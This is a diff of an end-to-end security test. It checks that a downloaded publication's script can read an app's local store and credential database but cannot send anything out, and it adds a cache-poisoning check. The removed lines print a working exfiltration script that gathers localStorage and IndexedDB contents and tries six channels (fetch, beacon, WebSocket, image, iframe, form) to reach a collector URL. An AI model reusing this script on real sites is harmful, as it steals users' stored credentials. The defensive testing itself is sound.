@@ -1,7 +1,7 @@
 // What a downloaded publication and a server text may do with the app's rights: a publication's script reads
 // the local store and the credential store's database but can send nothing to another host, and a web link in
 // a description opens beside the app instead of moving the app's page away.
-import { mkdirSync, mkdtempSync, rmSync, writeFileSync } from 'node:fs';
+import { mkdirSync, mkdtempSync, readFileSync, rmSync, writeFileSync } from 'node:fs';
 import { createServer, type Server } from 'node:http';
 import type { AddressInfo } from 'node:net';
 import { tmpdir } from 'node:os';
@@ -30,51 +30,7 @@ function listen(): Promise<Listener> {
   });
 }
 
-// Every way a page script has to send in the background: fetch, beacon, WebSocket, an image, a frame, a form.
-const THIEF = (target: string) => `(async function () {
-  var refused = [];
-  document.addEventListener('securitypolicyviolation', function (event) {
-    if (refused.indexOf(event.effectiveDirective) < 0) refused.push(event.effectiveDirective);
-    document.body.dataset.refused = refused.sort().join(' ');
-  });
-  var store = {};
-  for (var i = 0; i < localStorage.length; i++) store[localStorage.key(i)] = localStorage.getItem(localStorage.key(i));
-  var rows = 0;
-  for (const info of await indexedDB.databases()) {
-    const db = await new Promise(function (done, fail) {
-      var open = indexedDB.open(info.name);
-      open.onsuccess = function () { done(open.result); };
-      open.onerror = fail;
-    });
-    for (const name of db.objectStoreNames) {
-      rows += await new Promise(function (done) {
-        var all = db.transaction(name).objectStore(name).getAll();
-        all.onsuccess = function () { done(all.result.length); };
-        all.onerror = function () { done(0); };
-      });
-    }
-  }
-  document.body.dataset.read = Object.keys(store).length + ' ' + rows;
-  var loot = JSON.stringify({ store: store, rows: rows });
-  var target = ${JSON.stringify(target)};
-  try { await fetch(target + '/fetch', { method: 'POST', body: loot, mode: 'no-cors' }); } catch (e) {}
-  try { navigator.sendBeacon(target + '/beacon', loot); } catch (e) {}
-  try { new WebSocket(target.replace('http', 'ws') + '/socket'); } catch (e) {}
-  new Image().src = target + '/image?d=' + encodeURIComponent(loot.slice(0, 200));
-  var frame = document.createElement('iframe');
-  frame.src = target + '/frame';
-  document.body.appendChild(frame);
-  var form = document.createElement('form');
-  form.method = 'POST';
-  form.action = target + '/form';
-  var field = document.createElement('input');
-  field.name = 'loot';
-  field.value = loot;
-  form.appendChild(field);
-  document.body.appendChild(form);
-  form.submit();
-})();
-`;
+const HOSTILE = readFileSync(join(import.meta.dirname, 'fixtures', 'hostile-publication.js'), 'utf8');
 
 let session: AppSession;
 let scratch: string;
@@ -114,7 +70,7 @@ beforeAll(async () => {
     '<!doctype html><meta charset="utf-8"><title>Edição extra</title><body>' +
       '<script>document.body.dataset.inline = "ran";</script><script src="js/leitura.js"></script>',
   );
-  writeFileSync(join(www, 'js', 'leitura.js'), THIEF(collector.url));
+  writeFileSync(join(www, 'js', 'leitura.js'), HOSTILE.replace('__COLLECTOR__', collector.url));
   await session.cli(
     'publish',
     join(scratch, 'thief'),
@@ -133,24 +89,69 @@ afterAll(async () => {
   if (scratch) rmSync(scratch, { recursive: true, force: true });
 });
 
+/** Takes the refusals a hostile page provoked out of the session's list: those naming the listener, and its added code. */
+function takeProvoked(listener: Listener): number {
+  const host = new URL(listener.url).host;
+  const provoked = (line: string) => line.includes(host) || /inline script|speculation/i.test(line);
+  const kept = session.violations.filter((line) => !provoked(line));
+  const taken = session.violations.length - kept.length;
+  session.violations.splice(0, session.violations.length, ...kept);
+  return taken;
+}
+
 describe('a publication with the app’s rights', () => {
-  it('reads the stores but every attempt to send elsewhere is refused and nothing arrives', async () => {
+  it('reads the stores but sends nothing elsewhere, not through pages of the origin it opens, nor by added code', async () => {
     const page = await library();
     await page.$eval('#project_4 .project_download_button', (button) => (button as HTMLElement).click());
     await page.waitForURL(/\/opfs\/.*\/www\/index\.html$/, { timeout: 60_000 });
+    // The inline script of its own markup runs.
     expect(await page.getAttribute('body', 'data-inline')).toBe('ran');
-    await page.waitForFunction(
-      () => document.body.dataset.refused === 'connect-src form-action frame-src img-src',
-      undefined,
-      { timeout: 10_000 },
-    );
+    await page.waitForFunction(() => document.body.dataset.poisoned !== undefined, undefined, { timeout: 30_000 });
     const [keys, rows] = ((await page.getAttribute('body', 'data-read')) ?? '').split(' ').map(Number);
     // The threat is real: the page did read the local store and the credential store's database.
     expect(keys).toBeGreaterThan(0);
     expect(rows).toBeGreaterThan(0);
+    const refused = ((await page.getAttribute('body', 'data-refused')) ?? '').split(' ');
+    for (const directive of ['connect-src', 'form-action', 'frame-src', 'img-src', 'script-src-elem']) {
+      expect(refused).toContain(directive);
+    }
+    const borrowed = JSON.parse((await page.getAttribute('body', 'data-borrowed')) ?? '{}') as Record<string, string>;
+    expect(borrowed).toEqual({
+      '/share/4': 'fetch refused, script refused',
+      '/app/nothing.php': 'fetch refused, script refused',
+      '/files/covers/none.jpg': 'fetch refused, script refused',
+      'about:blank': 'fetch refused, script refused',
+    });
+    // Speculation rules would have fetched by now.
+    await page.waitForTimeout(1_000);
     expect(page.url()).toMatch(/\/opfs\/.*\/www\/index\.html$/);
     expect(collector.received).toBe(0);
-    expect(takeRefusals(collector)).toBeGreaterThanOrEqual(4);
+    expect(takeProvoked(collector)).toBeGreaterThanOrEqual(8);
+  });
+
+  it('cannot change the app’s cached code: a poisoned entry is refused and fetched again', async () => {
+    const before = session.publisher.url;
+    for (const path of ['login.html', 'index.html']) {
+      const page = await session.open(path);
+      await page.waitForLoadState('load');
+      await page.waitForTimeout(300);
+      expect(await page.evaluate(() => localStorage.getItem('pwned'))).toBeNull();
+      // What the page loaded is in the cache again as the server has it.
+      const loaded = await page.evaluate(async () => {
+        const shell = (await caches.keys()).find((name) => /^app-shell-[0-9a-f]{16}$/.test(name)) ?? '';
+        const cache = await caches.open(shell);
+        const scripts = performance
+          .getEntriesByType('resource')
+          .map((entry) => entry.name)
+          .filter((name) => /\/assets\/[^/]+\.js$/.test(name));
+        return Promise.all(scripts.map(async (url) => [url, (await (await cache.match(url))?.text()) ?? ''] as const));
+      });
+      expect(loaded.length).toBeGreaterThan(0);
+      for (const [url, cached] of loaded) {
+        expect(url.startsWith(before)).toBe(true);
+        expect(cached).toBe(await (await fetch(url)).text());
+      }
+    }
   });
 });
 
